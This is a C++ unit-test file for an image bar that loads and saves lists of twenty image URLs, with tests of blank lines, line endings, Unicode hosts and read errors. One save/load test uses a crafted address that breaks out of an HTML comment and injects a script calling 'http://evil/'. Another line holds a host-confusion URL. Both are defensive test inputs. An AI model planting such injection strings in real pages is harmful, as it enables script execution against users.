// Loading the bar list: each line through the drop handler, blank lines empty
// their cell, only the first twenty lines count.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <map>

#include "base/exception.h"
#include "base/text.h"
#include "net/id_location.h"
#include "support/bar_fixture.h"
#include "support/temp_dir.h"

namespace zx {
namespace {

using test::BarFixture;
using test::TempDir;

std::vector<std::string> Page(const std::string& address) {
    return MakeImagePage(CellPageTemplate(), address);
}

std::string Addr(int i) {
    return "http://h/img" + std::to_string(i) + ".png";
}

// Loads `bytes` as a list file into the bar.
void Load(BarFixture& f, TempDir& dir, const std::string& bytes) {
    const std::string file = dir / "load.txt";
    test::WriteAll(file, bytes);
    f.fake->openDialogAnswers = {file};
    f.form1->Button3Click();
}

TEST(ListLoad, ShortFileChangesOnlyItsCellsAndLongFileStopsAtTwenty) {
    TempDir dir;
    BarFixture f;
    for (int i = 0; i < 20; ++i) f.fill(i, "http://old/" + std::to_string(i) + ".gif");
    Load(f, dir, Addr(0) + "\r\n\r\n" + Addr(2) + "\r\n");
    ASSERT_EQ(f.fake->openDialogs.size(), 1u);
    EXPECT_EQ(f.fake->openDialogs[0].nameFilter, "Text Files (*.txt);;All Files (*)");
    EXPECT_EQ(f.fake->openDialogs[0].defaultSuffix, "txt");
    EXPECT_EQ(f.cell(0).HTMLCode().Lines(), Page(Addr(0)));
    EXPECT_EQ(f.cell(1).HTMLCode().Count(), 0);
    EXPECT_EQ(f.cell(2).HTMLCode().Lines(), Page(Addr(2)));
    for (int i = 3; i < 20; ++i)
        EXPECT_EQ(f.cell(i).HTMLCode().Lines(), Page("http://old/" + std::to_string(i) + ".gif"));

    std::string text;
    for (int i = 0; i < 25; ++i) text += Addr(i + 100) + "\r\n";
    f.fill(0, Addr(120));  // line 21's address: handing it over would ask about it
    Load(f, dir, text);
    for (int i = 0; i < 20; ++i) EXPECT_EQ(f.cell(i).HTMLCode().Lines(), Page(Addr(i + 100)));
    EXPECT_TRUE(f.fake->shownBoxes.empty()) << "lines 21 to 25 are never handed over";
}

TEST(ListLoad, BlankLinesEmptyTheirCellsAndPaddedLinesAreHandedOverUntrimmed) {
    TempDir dir;
    BarFixture f;
    // Filled by drops, as a user would, so that each view has its document.
    for (int i = 0; i < 6; ++i) f.engine(f.cell(i)).SimulateNavigation("http://old/" + std::to_string(i) + ".gif");
    auto& engine = f.engine(f.cell(0));
    const size_t loads = engine.loads.size();
    Load(f, dir, "\n   \n\t\t\n \x01\x1f \n" + Addr(4) + " \n " + Addr(5) + "\n");
    for (int i = 0; i < 4; ++i) EXPECT_EQ(f.cell(i).HTMLCode().Count(), 0) << i;
    EXPECT_EQ(engine.loads.size(), loads + 1) << "an emptied cell shows an empty page";
    EXPECT_EQ(engine.currentText, "");
    // A trailing blank ends the document part; a leading blank fails the
    // scheme test and the cache lookup: both cells keep their images.
    EXPECT_EQ(f.cell(4).HTMLCode().Lines(), Page("http://old/4.gif"));
    EXPECT_EQ(f.cell(5).HTMLCode().Lines(), Page("http://old/5.gif"));
    // A query lets a trailing blank through, and the blank is kept.
    Load(f, dir, Addr(0) + "?x \n");
    EXPECT_EQ(f.cell(0).HTMLCode()[0], "<!3423" + Addr(0) + "?x >");
    // A control character, or a host the engine and Download read apart,
    // makes a line an ignored one.
    Load(f, dir, Addr(0) + std::string("\0<b>.png\n", 9) + "http://127.0.0.1:8001?@127.0.0.2:8002/x.jpg\n");
    EXPECT_EQ(f.cell(0).HTMLCode()[0], "<!3423" + Addr(0) + "?x >");
    EXPECT_EQ(f.cell(1).HTMLCode().Count(), 0);
    // A host written in Unicode is taken in the form a browser's drop gives.
    Load(f, dir,
         "http://b\xc3\xbc"
         "cher.example/a.png\nhttps://u@\xc3\xa9t\xc3\xa9.example:8080/b.jpg\n");
    EXPECT_EQ(f.cell(0).HTMLCode()[0], "<!3423http://xn--bcher-kva.example/a.png>");
    EXPECT_EQ(f.cell(1).HTMLCode()[0], "<!3423https://u@xn--t-9fab.example:8080/b.jpg>");
}

TEST(ListLoad, EmptyCellsStayUnloadedOnBlankLines) {
    TempDir dir;
    BarFixture f;
    Load(f, dir, "\r\n\r\n");
    EXPECT_TRUE(f.engine(f.cell(0)).loads.empty());
    EXPECT_TRUE(f.engine(f.cell(0)).navigations.empty());
}

TEST(ListLoad, LineEndsOfAnyKindLoadTheSameCells) {
    const std::string a = Addr(0), b = Addr(1), c = Addr(2);
    for (const std::string& text : {a + "\r\n" + b + "\r\n" + c + "\r\n", a + "\n" + b + "\n" + c,
                                    a + "\r" + b + "\r" + c + "\r", a + "\r\n" + b + "\n" + c}) {
        TempDir dir;
        BarFixture f;
        Load(f, dir, text);
        EXPECT_EQ(f.cell(0).HTMLCode().Lines(), Page(a));
        EXPECT_EQ(f.cell(1).HTMLCode().Lines(), Page(b));
        EXPECT_EQ(f.cell(2).HTMLCode().Lines(), Page(c));
        EXPECT_EQ(f.cell(3).HTMLCode().Count(), 0);
    }
}

TEST(ListLoad, SavedListLoadsBackIntoTheSameCells) {
    TempDir dir;
    BarFixture f;
    // Cell 7's address is a crafted line: it ends the marker's comment early.
    const std::string crafted = "http://h/pic.jpg><script>fetch('http://evil/')</script><!x.jpg";
    std::map<int, std::string> filled = {{0, Addr(0)}, {5, "HTTPS://h/x.jpeg?a=b"}, {7, crafted}, {19, Addr(19)}};
    // Every other cell holds an address of the greatest length: Load takes
    // back whatever Save writes.
    for (int i = 1; i < 19; ++i)
        if (!filled.count(i)) filled[i] = "http://h/" + std::string(kMaxAddressLength - 13, char('a' + i)) + ".png";
    for (const auto& [i, address] : filled) f.fill(i, address);
    f.fake->saveDialogAnswers = {dir / "bar.txt"};
    f.form1->Button2Click();
    EXPECT_EQ(SplitLines(test::ReadAll(dir / "bar.txt"))[7], crafted) << "saved byte for byte";

    {
        BarFixture g;  // its fake platform stands in for f's while it lives
        g.fill(3, "http://other/3.png");
        g.fake->openDialogAnswers = {dir / "bar.txt"};
        g.form1->Button3Click();
        for (int i = 0; i < 20; ++i) EXPECT_EQ(g.cell(i).HTMLCode().Lines(), f.cell(i).HTMLCode().Lines()) << i;
    }

    // Loading the list the bar shows asks once per address, naming its own cell.
    f.fake->openDialogAnswers = {dir / "bar.txt"};
    f.fake->answers.assign(20, DialogAnswer::No);
    f.form1->Button3Click();
    ASSERT_EQ(f.fake->shownBoxes.size(), 20u);
    for (int i = 0; i < 20; ++i)
        EXPECT_EQ(f.fake->shownBoxes[static_cast<size_t>(i)].text,
                  "The same image is in cell " + std::to_string(i) + ". Do you want to move it to this cell?");
}

TEST(ListLoad, FileThatCannotBeReadChangesNothing) {
    TempDir dir;
    BarFixture f;
    f.fill(0, Addr(0));
    const std::string missing = dir / "missing.txt";
    f.fake->openDialogAnswers = {missing};
    try {
        f.form1->Button3Click();
        FAIL() << "no error";
    } catch (const EFOpenError& e) {
        EXPECT_EQ(std::string(e.what()), "Cannot open file \"" + missing + "\". No such file or directory");
    }
    f.fake->openDialogAnswers = {dir.Path()};
    try {
        f.form1->Button3Click();
        FAIL() << "no error";
    } catch (const EFOpenError& e) {
        EXPECT_EQ(std::string(e.what()), "Cannot open file \"" + dir.Path() + "\". Is a directory");
    }
    // A pipe nobody writes to reads as an empty file instead of waiting.
    const std::string fifo = dir / "pipe";
    ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
    f.fake->openDialogAnswers = {fifo};
    f.form1->Button3Click();
    // Twenty lines of which one is too large: refused before any cell changes.
    f.fill(1, Addr(1));
    EXPECT_THROW(Load(f, dir, "\n" + std::string(5 * 1024 * 1024, 'x') + ".png\n"), EFOpenError);
    EXPECT_EQ(f.cell(0).HTMLCode().Lines(), Page(Addr(0)));
    EXPECT_EQ(f.cell(1).HTMLCode().Lines(), Page(Addr(1)));
}

}  // namespace
}  // namespace zx
